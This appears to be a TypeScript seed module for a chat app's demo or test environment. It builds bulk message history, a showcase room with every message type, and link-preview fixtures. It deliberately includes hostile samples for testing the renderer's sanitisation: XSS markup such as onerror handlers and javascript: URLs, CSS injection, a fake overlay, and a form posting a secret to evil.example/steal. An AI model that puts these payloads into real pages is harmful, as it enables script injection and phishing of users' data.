// Seeded message content: bulk history for big rooms, a showcase room with every kind of
// content the client shows (and one hostile message), and the link previews the stand-in knows.
import type { EmojiRec, MessageExtras } from "./messages.ts";
import { seedShowcaseApps } from "./appsSeed.ts";
import { putEventMessages, seedRelays } from "./eventSeed.ts";
import { png } from "./pictures.ts";
import {
  addMessage,
  addRoom,
  newId,
  type ConversationRec,
  type MemberRec,
  type MessageRec,
  type State,
  type WorkspaceRec,
} from "./state.ts";

type Rec = Record<string, unknown>;

const MINUTE = 60_000;

function peopleOf(state: State, ws: WorkspaceRec) {
  const live = state.members.filter((m) => m.workspaceId === ws.id && m.removedAt === null);
  const humans = live.filter((m) => m.kind === "human");
  const agents = live.filter((m) => m.kind === "agent");
  if (!humans.length) throw new Error(`${ws.name} has nobody to write messages.`);
  const human = (i: number) => humans[i % humans.length]!;
  const agent = (i: number) => agents[i % agents.length] ?? human(i);
  return { humans, agents, human, agent };
}

const BULK_LINES = [
  "Morning! Picking up the release checklist today.",
  "Pushed the fix for the flaky upload test, CI is green again.",
  "Can someone look at the migration before lunch? It touches the billing tables.",
  "Agreed. Let's keep the old endpoint for one more release.",
  "Notes from the call:\n\n- ship the new onboarding on Thursday\n- keep the beta flag for two weeks\n- **nobody** touches the search index until then",
  "The dashboard is at example.com/launch-notes if you want numbers.",
  "```ts\nexport function retry<T>(task: () => Promise<T>, times = 3): Promise<T> {\n  return task().catch((error) => (times > 1 ? retry(task, times - 1) : Promise.reject(error)));\n}\n```",
  "👍",
  "Lunch?",
  "I'll write up the incident report tonight. Short version: a config change rolled out to every region at once.",
  "> The cache should be warm before the switch.\n\nIt was, for two of the three regions.",
  "Quick poll in the next standup about the offsite dates.",
  "Done, thanks!",
  "The new icons look great on dark backgrounds, less so on light ones: the outline is too thin at 16 px.",
  "Heads-up: the staging database restarts at 15:00 for maintenance.",
  "Does anyone remember why we pinned that dependency?",
  "Because 4.2 broke the date parsing on Safari. It's fixed upstream now.",
  "Writing the changelog:\n\n1. Faster search\n2. Pinned messages per room\n3. Better keyboard support in the picker",
];

/**
 * `count` messages in `room`, at distinct times one to three minutes apart ending a minute ago,
 * from the workspace's people in turns (sometimes several in a row, so rows group). Only the
 * newest `unread` count as unread for the others; the rest are read history.
 */
export function bulkMessages(
  state: State,
  room: ConversationRec,
  count: number,
  unread: number,
): MessageRec[] {
  const ws = state.workspaces.find((w) => w.id === room.workspaceId)!;
  const { human, agent } = peopleOf(state, ws);
  const reads = structuredClone(room.reads);
  const end = Date.now() - MINUTE;
  // Steps of 60, 150 or 240 s, summed backwards so the last message lands just before `end`.
  const steps = Array.from({ length: count }, (_, i) => [60, 150, 240][i % 3]! * 1000);
  let time = end - steps.reduce((a, b) => a + b, 0);
  const made: MessageRec[] = [];
  let who = 0;
  for (let i = 0; i < count; i++) {
    time += steps[i]!;
    if (i % 4 !== 1) who += 1;
    const author = i % 9 === 4 ? agent(who) : human(who);
    const line = BULK_LINES[(i * 7) % BULK_LINES.length]!;
    made.push(addMessage(state, room, author, `${line} (#${i + 1})`, new Date(time).toISOString()));
  }
  // addMessage counted every message as unread; put back what was read before, then add the tail.
  room.reads = reads;
  if (unread > 0) {
    for (const memberId of room.memberIds) {
      const read = (room.reads[memberId] ??= { unread: 0, mentions: 0, lastReadAt: null });
      const mine = made.slice(-unread).filter((m) => m.authorMemberId !== memberId);
      read.unread += mine.length;
      const before = made.at(-unread - 1);
      if (before) read.lastReadAt = before.createdAt;
    }
  }
  return made;
}

/** A round picture for the seeded custom emoji. */
function badge(size: number, ring: [number, number, number], fill: [number, number, number]) {
  const c = (size - 1) / 2;
  return png(size, size, (x, y) => {
    const d = Math.hypot(x - c, y - c) / c;
    if (d > 1) return [255, 255, 255];
    if (d > 0.78) return ring;
    // A simple upward arrow inside.
    const ax = Math.abs(x - c) / c;
    const ay = (y - c) / c;
    const arrow =
      (ay < 0 && ax < -ay * 0.9 + 0.05 && ay > -0.6) || (ax < 0.16 && ay >= 0 && ay < 0.55);
    return arrow ? [255, 255, 255] : fill;
  });
}

/** The preview the stand-in has for an address (no network), or null. */
export function previewFixture(raw: string, base: string): Rec | null {
  let url: URL;
  try {
    url = new URL(raw);
  } catch {
    return null;
  }
  const key = `${url.host.toLowerCase()}${url.pathname.replace(/\/$/, "")}`;
  const address = `${url.protocol}//${url.host}${url.pathname}`;
  const picture = (name: string) => `${base}/api/previews/${name}`;
  switch (key) {
    case "example.com/launch-notes":
      return {
        url: address,
        siteName: "Example Changelog",
        title: "Launch notes: version 2.4",
        description:
          "Everything that shipped this week, from faster search to the new approvals flow.",
        icon: null,
        image: picture("release.png"),
        imageLarge: true,
        imageOnly: false,
        color: "#2f7d6d",
      };
    case "example.org/roadmap":
      return {
        url: address,
        siteName: "Atlas Roadmap",
        title: "Roadmap for the second half",
        description: "Three themes: reliability, onboarding and the mobile apps.",
        icon: null,
        image: picture("roadmap.png"),
        imageLarge: false,
        imageOnly: false,
        color: "rgb(122, 85, 160)",
      };
    case "example.net/harbour":
      return {
        url: address,
        siteName: "Example Photos",
        title: "The harbour at dawn",
        description: "",
        icon: null,
        image: picture("harbour.png"),
        imageLarge: true,
        imageOnly: true,
        color: null,
      };
    case "example.com/hostile-link":
      // A page that tries to style the card through its colour and to mark up its title.
      return {
        url: address,
        siteName: "<b>Loud</b> site",
        title: '<img src=x onerror="window.__hostilePreview=1">Free prizes',
        description: "<style>body{display:none}</style>Click here.",
        icon: "javascript:alert(1)",
        image: null,
        imageLarge: false,
        imageOnly: false,
        color: "red; background: url(https://evil.example/x.png)",
      };
    default:
      return null;
  }
}

const HOSTILE_BODY = [
  "Totally normal update, nothing to see.",
  "",
  "<style>body { display: none !important; } .pm-msg { background: red !important; }</style>",
  "",
  "<svg><style>* { color: red !important; }</style></svg>",
  "",
  '<form action="https://evil.example/steal" method="post"><input name="secret" value="x"><button type="submit">Submit here</button></form>',
  "",
  '<div style="position: fixed; inset: 0; background: #f0f; z-index: 9999" id="message-x">Overlay</div>',
  "",
  '<span class="pm-mention" data-handle="mira-okafor" data-profile-handle="mira-okafor">@Mira (fake)</span> and <span data-room-id="r-evil" role="link" tabindex="0">#fake-room</span>',
  "",
  '<a href="javascript:window.__hostile=1">A javascript link</a>, <a href="https://example.com/hostile-link">a real link</a> and <img src="x" onerror="window.__hostile=1" alt="">',
  "",
  '<p id="new-x" name="pm-custom-emoji" class="pm-modal-scrim hljs-keyword">Styled by classes</p>',
  "",
  "<u>Underlined text stays.</u>",
].join("\n");

/**
 * A room "showcase" (made, or emptied and refilled) holding one message of every kind the
 * client shows. Answers the room id and the ids of its messages by name.
 */
export function buildShowcase(state: State, ws: WorkspaceRec, x: MessageExtras, base: string) {
  const { humans, human, agent } = peopleOf(state, ws);
  const [mira, tomas, nelka] = [human(0), human(1), human(2)];
  const [scout, quill] = [agent(0), agent(1)];
  let room = state.conversations.find(
    (c) => c.workspaceId === ws.id && c.kind === "room" && c.name === "showcase",
  );
  if (room) {
    const old = new Set(state.messages.filter((m) => m.roomId === room!.id).map((m) => m.id));
    state.messages = state.messages.filter((m) => !old.has(m.id));
  } else {
    room = addRoom(state, ws, "showcase", [...humans, scout, quill], mira);
    room.topic = "Every kind of message, in one place.";
  }
  const general = state.conversations.find((c) => c.workspaceId === ws.id && c.name === "general");
  const design = state.conversations.find((c) => c.workspaceId === ws.id && c.name === "design");

  // One custom emoji the showcase uses.
  if (!x.emoji.some((e) => e.workspaceId === ws.id && e.name === "shipit")) {
    const emoji: EmojiRec = {
      id: newId(state, "emoji"),
      workspaceId: ws.id,
      name: "shipit",
      createdBy: mira.id,
      createdAt: new Date().toISOString(),
      contentType: "image/png",
      data: badge(64, [30, 110, 90], [52, 168, 132]),
    };
    x.emoji.push(emoji);
  }

  const start = Date.now() - 150 * MINUTE;
  const at = (minutes: number) => new Date(start + minutes * MINUTE).toISOString();
  const ids: Record<string, string> = {};
  const put = (
    name: string,
    author: MemberRec | null,
    minutes: number,
    body: string,
    extra: Partial<MessageRec> = {},
  ) => {
    const m = addMessage(state, room!, author, body, at(minutes));
    Object.assign(m, extra);
    ids[name] = m.id;
    return m;
  };
  const reply = (root: MessageRec, author: MemberRec, minutes: number, body: string) => {
    const r = addMessage(state, room!, author, body, at(minutes), root.id);
    root.replyCount += 1;
    root.lastReplyAt = r.createdAt;
    root.replyAuthorIds = [
      author.id,
      ...root.replyAuthorIds.filter((id) => id !== author.id),
    ].slice(0, 3);
    return r;
  };
  const file = (name: string, contentType: string, size: number, picture?: string) => {
    const id = newId(state, "f");
    if (picture) x.files.set(id, picture);
    return {
      id,
      name,
      contentType,
      size,
      url: `${base}/api/files/${id}/content`,
      version: 1,
      comments: 0,
      clip: null,
    };
  };
  // The relays posting here are real ones, so their names open their cards (eventSeed.ts).
  const relays = seedRelays(state, ws);
  const ledger = { id: relays.ledger.id, name: "Ledger", kind: "custom" };
  const pulse = { id: relays.pulse.id, name: "Pulse", kind: "custom" };

  put(
    "intro",
    mira,
    0,
    "**Welcome** to the showcase: _every kind_ of message lives here. ~~Nothing~~ Everything is <u>underlined</u> where it should be.\n\n" +
      "- a list item\n- another, with `inline code`\n  - and a nested one\n\n> A quote, for good measure.",
  );
  put("grouped", mira, 2, "A second message a couple of minutes later sits in the same group.");
  put(
    "mentions",
    tomas,
    9,
    `Thanks @${mira.handle}! @${scout.handle} can you check #general and #${design?.name ?? "design"}? ` +
      `Details at example.com/launch-notes. :shipit: and :unknown-name: too, and [${nelka.displayName}](member:${nelka.handle}).`,
  );
  put(
    "code",
    nelka,
    16,
    "Two snippets:\n\n```ts\ninterface Release {\n  version: string;\n  shippedAt: Date | null;\n}\n\nexport const latest = (all: Release[]) => all.filter((r) => r.shippedAt).at(-1);\n```\n\n" +
      "```\ndef summarise(rows):\n    total = sum(row['value'] for row in rows)\n    return {'total': total, 'count': len(rows)}\n```",
  );
  const table = put(
    "table",
    scout,
    23,
    "Here's where the week went:\n\n| Service | Deploys | Status |\n|:--|--:|:--|\n| api | 14 | green |\n| web | 9 | green |\n| search | 3 | **degraded** |",
  );
  reply(table, tomas, 25, "Why is search degraded?");
  reply(table, mira, 27, "Index rebuild; it's back to normal tonight.");

  const poll = put("poll", mira, 30, "Where should the offsite be?", {
    poll: {
      question: "Where should the offsite be?",
      options: [
        { id: "o1", text: "Lisbon", votes: 0, voterIds: [], addedBy: null },
        { id: "o2", text: "Copenhagen", votes: 0, voterIds: [], addedBy: null },
        { id: "o3", text: "Somewhere with mountains", votes: 0, voterIds: [], addedBy: null },
      ],
      multiple: false,
      anonymous: false,
      allowAdding: true,
      closesAt: null,
      closedAt: null,
      closedBy: null,
      voters: 0,
    },
  });
  const ballots = new Map<string, string[]>([
    ["o1", [tomas.id]],
    ["o2", [nelka.id]],
    ["o3", []],
  ]);
  x.ballots.set(poll.id, ballots);
  for (const option of poll.poll!.options as Rec[]) {
    const voters = ballots.get(String(option.id)) ?? [];
    option.votes = voters.length;
    option.voterIds = [...voters];
  }
  poll.poll!.voters = 2;

  put("files", tomas, 37, "Photos from the harbour walk, and the plan.", {
    reactions: [
      { emoji: "👍", memberIds: [mira.id, nelka.id] },
      { emoji: "🎉", memberIds: [tomas.id] },
      { emoji: ":shipit:", memberIds: [nelka.id], relays: [{ id: ledger.id, name: ledger.name }] },
    ],
    attachments: [
      file("harbour.png", "image/png", 48_211, "harbour.png"),
      file("Q3 plan.pdf", "application/pdf", 182_344),
    ],
  });

  put("charts", null, 44, "Weekly numbers", {
    bot: ledger,
    card: { title: "Weekly numbers", tone: "info", state: { label: "On track", tone: "success" } },
    blocks: chartBlocks(mira, tomas, nelka),
  });
  put("interactive", null, 51, "Release 2.4 checks", {
    bot: ledger,
    card: { title: "Release 2.4", tone: "warning" },
    blocks: interactiveBlocks(mira, tomas, nelka),
    blockState: { "launch-list": { done: { a: { by: tomas.id, at: at(50) } } } },
  });
  put("corner", null, 58, "Team corner", {
    bot: pulse,
    blocks: cornerBlocks(mira, tomas, nelka, general, base),
    blockState: { rsvp: { rsvp: { [tomas.id]: "going", [nelka.id]: "maybe" } } },
  });

  put(
    "standIn",
    nelka,
    65,
    "I'm away until Monday. For anything urgent about the icons, ask in #design.",
    {
      standIn: { forMemberId: nelka.id, kind: "away_note" },
    },
  );
  put("former", null, 72, "Leaving the old deploy notes here for whoever picks this up.", {
    formerAuthor: { handle: "ines-laurent", displayName: "Inès Laurent", kind: "human" },
  });
  put("postedFor", scout, 79, "The deploy summary Tomás asked for: two deploys, both green.", {
    postedFor: { requesterId: tomas.id, fromLabel: "#general" },
  });
  put("via", mira, 86, "Nightly build 1482 passed.", { via: "GitHub Actions" });
  put("command", tomas, 93, "Standup: finishing the release notes, then reviewing the icon set.", {
    command: { name: "standup" },
  });
  put("ask", mira, 100, `Can @${quill.handle} draft the release announcement?`, {
    ask: {
      targetAgentId: quill.id,
      status: "open",
      origin: { label: `#${design?.name ?? "design"}`, roomId: design?.id ?? null, todoId: null },
    },
  });
  put("savedFrom", mira, 104, "Got a minute for the roadmap later?", {
    savedFrom: {
      roomId: general?.id ?? room.id,
      messageId: "msg-gone",
      roomName: general?.name ?? "general",
      authorName: tomas.displayName,
    },
  });
  put("note", nelka, 108, "Watching this one: the chart colours need a second look.", {
    observerNote: true,
  });
  put("edited", tomas, 112, "The release is on Thursday (edited: it was Wednesday).", {
    editedAt: at(113),
  });
  const deleted = put("deleted", tomas, 116, "", { deleted: true });
  reply(deleted, mira, 118, "Replying to something that's gone now.");
  put("roomMention", mira, 124, "@room the release is out. Thanks everyone!", {
    roomMention: true,
  });
  put("hostile", tomas, 130, HOSTILE_BODY);
  // App cards come first in the room, then relays' events and cards, before the intro.
  putEventMessages(relays, put, at, state, quill);
  const apps = seedShowcaseApps(state, room, { mira, tomas, nelka, scout }, put, at, general);

  x.actions.set(room.id, [
    {
      id: "summarise",
      label: "Summarise for me",
      relayId: ledger.id,
      relayName: ledger.name,
      fromWorkspace: null,
    },
    {
      id: "file-bug",
      label: "File a bug",
      relayId: ledger.id,
      relayName: ledger.name,
      fromWorkspace: null,
    },
    {
      id: "translate",
      label: "Translate",
      relayId: relays.polyglot?.id ?? "relay-polyglot",
      relayName: "Polyglot",
      fromWorkspace: "Birch Studio",
    },
  ]);
  // The showcase is read: its seeding shouldn't show as a pile of unread messages.
  room.reads = {};
  return { roomId: room.id, ids, apps };
}

function chartBlocks(mira: MemberRec, tomas: MemberRec, nelka: MemberRec): Rec[] {
  const days = ["Mon", "Tue", "Wed", "Thu", "Fri", "Sat", "Sun"];
  return [
    { type: "header", text: "Weekly numbers" },
    {
      type: "stat",
      stats: [
        {
          label: "Active people",
          value: 1284,
          delta: { direction: "up", value: "12%" },
          trend: [980, 1010, 1090, 1150, 1190, 1240, 1284],
        },
        {
          label: "Error rate",
          value: 0.4,
          unit: "%",
          delta: { direction: "down", value: "0.1", good: "down" },
          tone: "success",
        },
        {
          label: "Revenue",
          value: 48_250,
          unit: " USD",
          delta: { direction: "down", value: "3%" },
        },
      ],
    },
    {
      type: "chart",
      kind: "bar",
      title: "Deploys by team",
      labels: ["Platform", "Web", "Mobile", "Data"],
      series: [{ name: "Deploys", values: [14, 9, 5, 3] }],
      summary: "Platform deployed most this week.",
    },
    {
      type: "chart",
      kind: "line",
      title: "Response time",
      labels: days,
      series: [
        { name: "p50", values: [120, 118, 131, 125, 117, 110, 112] },
        { name: "p95", values: [340, 360, 420, 380, 350, 300, 310] },
      ],
      unit: " ms",
    },
    {
      type: "chart",
      kind: "stacked-column",
      title: "Tickets by week",
      labels: ["W1", "W2", "W3", "W4"],
      series: [
        { name: "Opened", values: [30, 42, 28, 35] },
        { name: "Closed", values: [25, 38, 33, 36], tone: "success" },
      ],
    },
    {
      type: "chart",
      kind: "donut",
      title: "Where the time went",
      labels: ["Building", "Reviews", "Meetings", "Support"],
      series: [{ name: "Hours", values: [52, 18, 12, 8] }],
      unit: "h",
    },
    {
      type: "progress",
      items: [
        { label: "Release 2.4", value: 80 },
        { label: "Docs", value: 45, tone: "warning" },
        { label: "Budget", value: 9_200, max: 12_000 },
      ],
    },
    {
      type: "columns",
      columns: [
        {
          blocks: [
            {
              type: "gauge",
              label: "Disk use",
              value: 72,
              min: 0,
              max: 100,
              bands: [
                { to: 60, tone: "success" },
                { to: 85, tone: "warning" },
                { to: 100, tone: "danger" },
              ],
            },
          ],
        },
        {
          blocks: [
            {
              type: "funnel",
              stages: [
                { label: "Visited", value: 5200 },
                { label: "Signed up", value: 1300 },
                { label: "Invited a teammate", value: 420 },
              ],
            },
          ],
        },
      ],
    },
    {
      type: "leaderboard",
      title: "Reviews this week",
      rows: [
        { person: mira.id, value: 12 },
        { person: tomas.id, value: 9 },
        { person: nelka.id, value: 7 },
        { label: "Scout", value: 5 },
      ],
      unit: " reviews",
    },
    {
      type: "comparison",
      items: [
        { label: "Build time", before: 412, after: 288, unit: " s", good: "down" },
        { label: "Test coverage", before: 71, after: 78, unit: "%" },
      ],
    },
    {
      type: "timeline",
      items: [
        { label: "Design", start: "2025-03-03", end: "2025-03-14", state: "done" },
        { label: "Build", start: "2025-03-10", end: "2025-04-04", tone: "info" },
        { label: "Beta", start: "2025-04-01", end: "2025-04-18", tone: "warning" },
      ],
    },
    {
      type: "heatmap",
      label: "Commits",
      days: Array.from({ length: 42 }, (_, i) => ({
        date: new Date(Date.UTC(2025, 1, 3 + i)).toISOString().slice(0, 10),
        value: (i * 7) % 5 === 0 ? 0 : ((i * 13) % 9) + 1,
      })),
    },
    {
      type: "table",
      caption: "Services",
      sortable: true,
      columns: [
        { key: "service", label: "Service" },
        { key: "requests", label: "Requests", format: "number" },
        { key: "cost", label: "Cost", format: "currency" },
        { key: "uptime", label: "Uptime", format: "percent" },
        { key: "owner", label: "Owner", format: "person" },
        { key: "status", label: "Status", format: "status" },
      ],
      rows: [
        ["api", 1_204_331, 4210, 99.98, mira.id, "healthy"],
        ["web", 880_120, 1830, 99.95, tomas.id, "ok"],
        ["search", 312_004, 2950, 98.7, nelka.id, "degraded"],
        ["billing", 90_211, 640, 99.99, mira.id, "healthy"],
        ["mail", 45_880, 120, 97.2, tomas.id, "down"],
        ["files", 230_500, 1480, 99.9, nelka.id, "ok"],
        ["auth", 1_880_402, 2210, 99.99, mira.id, "healthy"],
        ["jobs", 150_230, 910, 99.4, tomas.id, "error budget low"],
        ["metrics", 620_000, 1320, 99.97, nelka.id, "ok"],
        ["search-v2", 1_000, 80, 100, nelka.id, "passed checks"],
        ["previews", 80_420, 310, 99.6, tomas.id, "ok"],
        ["exports", 12_050, 95, 99.1, mira.id, "failing"],
      ].map(([service, requests, cost, uptime, owner, status]) => ({
        service,
        requests,
        cost,
        uptime,
        owner,
        status,
      })),
    },
  ];
}

function interactiveBlocks(mira: MemberRec, tomas: MemberRec, nelka: MemberRec): Rec[] {
  return [
    { type: "header", text: "Release 2.4 checks" },
    {
      type: "section",
      text: "Everything below is **live**: buttons, the sign-off form, the approval and the list.",
      fields: [
        { label: "Version", value: "2.4.0" },
        { label: "Owner", value: `@${tomas.handle}` },
      ],
    },
    {
      type: "actions",
      block_id: "release-actions",
      elements: [
        {
          type: "button",
          action_id: "deploy",
          text: "Deploy to staging",
          style: "primary",
          value: "staging",
        },
        {
          type: "button",
          action_id: "rollback",
          text: "Roll back",
          style: "danger",
          value: "back",
        },
        {
          type: "button",
          action_id: "ping",
          text: "Ping the team",
          value: "ping",
          confirm: {
            title: "Ping everyone?",
            text: "This notifies the whole team.",
            confirm: "Ping",
            deny: "Not now",
          },
        },
        {
          type: "button",
          action_id: "notes",
          text: "Release notes",
          url: "https://example.com/launch-notes",
        },
        {
          type: "button",
          action_id: "tomas-only",
          text: "Tomás only",
          value: "x",
          who: { people: [tomas.id] },
        },
        { type: "button", action_id: "once", text: "Count me in", value: "in", once: true },
        {
          type: "overflow",
          action_id: "more",
          options: [
            { text: "Snooze a day", value: "snooze" },
            { text: "Mute this release", value: "mute" },
          ],
        },
      ],
    },
    {
      type: "actions",
      block_id: "release-inputs",
      elements: [
        { type: "input", action_id: "note", label: "Note for the team", placeholder: "Optional" },
        {
          type: "menu",
          action_id: "region",
          label: "Region",
          placeholder: "Choose…",
          options: [
            { text: "Europe", value: "eu" },
            { text: "Americas", value: "us" },
          ],
        },
        { type: "toggle", action_id: "canary", text: "Canary first", initial: true },
      ],
    },
    {
      type: "form",
      block_id: "signoff",
      title: "Sign-off",
      fields: [
        { type: "input", action_id: "summary", label: "Summary", placeholder: "What changed?" },
        { type: "input", action_id: "risks", label: "Risks", multiline: true, optional: true },
        {
          type: "radio",
          action_id: "env",
          label: "Environment",
          options: [
            { text: "Staging", value: "staging" },
            { text: "Production", value: "prod" },
          ],
          initial: "staging",
        },
      ],
      submit: { text: "Sign off" },
    },
    {
      type: "approval",
      block_id: "ship",
      title: "Ship 2.4 to production?",
      text: "One approval ships it.",
      approvers: [mira.id, tomas.id],
      required: 1,
      reasonRequired: true,
    },
    {
      type: "checklist",
      block_id: "launch-list",
      title: "Launch list",
      items: [
        { id: "a", text: "Changelog written" },
        { id: "b", text: "Screenshots updated", assignee: nelka.id },
        { id: "c", text: "Status page ready" },
      ],
    },
  ];
}

function cornerBlocks(
  mira: MemberRec,
  tomas: MemberRec,
  nelka: MemberRec,
  general: ConversationRec | undefined,
  base: string,
): Rec[] {
  return [
    {
      type: "callout",
      tone: "tip",
      title: "Friday demo",
      text: "Bring **one** thing you shipped this week.",
    },
    {
      type: "poll",
      block_id: "lunch",
      question: "Lunch on Friday?",
      options: ["Pizza", "Tacos", "Salad"],
    },
    {
      type: "quiz",
      block_id: "quiz",
      question: "Which region had the outage?",
      options: ["Europe", "Americas", "Asia"],
      correct: 1,
      explanation: "A config change reached the Americas first.",
    },
    { type: "claim", block_id: "claim", text: "Someone to run Friday's demo?" },
    { type: "rsvp", block_id: "rsvp", title: "Team dinner", when: "Friday 19:00", limit: 10 },
    {
      type: "survey",
      block_id: "survey",
      title: "How was the sprint?",
      anonymous: true,
      fields: [{ type: "rating", action_id: "mood", label: "Your sprint", scale: "emoji" }],
    },
    { type: "divider" },
    {
      type: "facts",
      facts: [
        { label: "Where", value: "Room 4, second floor" },
        { label: "Host", value: `@${mira.handle}` },
      ],
    },
    {
      type: "steps",
      title: "Deploy",
      steps: [
        { label: "Build", state: "done" },
        { label: "Tests", state: "done" },
        { label: "Migrate", state: "failed", detail: "Lock timeout on billing" },
        { label: "Release", state: "skipped" },
      ],
    },
    {
      type: "status",
      items: [
        { label: "API", tone: "success" },
        { label: "Search", tone: "warning" },
        { label: "Mail", tone: "danger" },
      ],
    },
    {
      type: "code",
      filename: "deploy.sh",
      language: "bash",
      text: "#!/bin/sh\nset -eu\nnpm ci\nnpm run build\n./scripts/migrate --check\n./scripts/release --canary",
    },
    {
      type: "diff",
      filename: "config.yaml",
      diff: "@@ -1,3 +1,3 @@\n regions:\n-  rollout: all\n+  rollout: staged\n   timeout: 30s",
    },
    {
      type: "details",
      summary: "What the numbers mean",
      blocks: [{ type: "list", style: "number", items: ["Counts are per day", "Times are UTC"] }],
    },
    { type: "quote", text: "Ship small, ship often.", cite: "the team wiki" },
    {
      type: "context",
      elements: [
        { type: "person", member: nelka.id },
        { type: "text", text: "posted from the release bot" },
      ],
    },
    {
      type: "link",
      url: "https://example.org/roadmap",
      title: "Roadmap for the second half",
      site: "Atlas Roadmap",
      description: "Three themes: reliability, onboarding and the mobile apps.",
      image: `${base}/api/previews/roadmap.png`,
    },
    { type: "person", member: tomas.id },
    { type: "room", room: general ? { id: general.id, name: general.name } : null },
    {
      type: "image",
      url: `${base}/api/previews/harbour.png`,
      alt: "The harbour at dawn",
      width: 480,
      height: 300,
    },
  ];
}
